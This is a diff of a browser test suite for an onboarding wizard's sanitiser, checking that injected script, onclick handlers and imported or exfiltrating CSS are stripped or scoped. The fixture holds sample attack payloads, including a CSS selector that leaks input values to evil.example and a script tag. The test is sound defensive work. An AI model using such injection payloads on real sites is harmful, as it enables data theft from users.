@@ -148,7 +148,7 @@ export function pageTests2(env, open, part) {
     const firstRun = (s) => {
       s.onboarding = { is_first_run: true, config: {
         install: { slides: ['<p>slide 1</p>', '<p>slide 2<script>window.__pwned=2</script></p>'], interval: 400,
-          css: '@import "https://evil.example/a.css";.ob-box{outline:1px solid red}' },
+          css: '@import "https://evil.example/a.css";.ob-slide p{outline:1px solid red}' },
         promotions: { css: 'input[value^="a"]{background:url(https://evil.example/?a)}' },
         onboarding: { steps, default_base_url: 'https://relay.example/v1' },
         announcement: '<p onclick="x()">News</p>' } };
@@ -163,10 +163,12 @@ export function pageTests2(env, open, part) {
         button: document.querySelector('[data-act="ob-start"]').textContent,
         announcement: document.querySelector('.ob-announcement').innerHTML,
         style: (document.getElementById('maker-styles') || {}).textContent,
+        slide: getComputedStyle(document.querySelector('.ob-slide p')).outlineStyle,
         pwned: window.__pwned === undefined ? null : window.__pwned,
       }));
-      assert.deepEqual(start, { sidebar: 'none', dots: '123456', button: 'Start <now>', announcement: '<p>News</p>',
-        style: '.ob-box { outline-color: red; outline-style: solid; outline-width: 1px }', pwned: null });
+      assert.deepEqual(start, { sidebar: 'none', dots: '123456', button: 'Start <now>',
+        announcement: '<div class="maker-fragment"><p>News</p></div>',
+        style: '.maker-fragment :is(.ob-slide p) { outline: red solid 1px; }', slide: 'solid', pwned: null });
       await page.waitForFunction(() => document.querySelectorAll('.ob-slide')[1].classList.contains('active'), null, { timeout: 3000 });
       await shot(page, 'wizard-welcome');
       await page.click('[data-act="ob-start"]');
@@ -196,7 +198,7 @@ export function pageTests2(env, open, part) {
       await page.click('.ob-panel.active [data-act="ob-next"]');
 
       // Chat: a message goes to the agent over the live channel.
-      assert.equal(await page.innerHTML('.ob-panel.active .ob-line.bot'), '<b>Hi</b> there');
+      assert.equal(await page.innerHTML('.ob-panel.active .ob-line.bot'), '<div class="maker-fragment"><b>Hi</b> there</div>');
       await page.fill('#ob-chat-input', 'hello <b>bot</b>');
       await page.press('#ob-chat-input', 'Enter');
       const lines = await page.evaluate(() => Array.from(document.querySelectorAll('#ob-chat .ob-line')).map((l) => l.textContent));
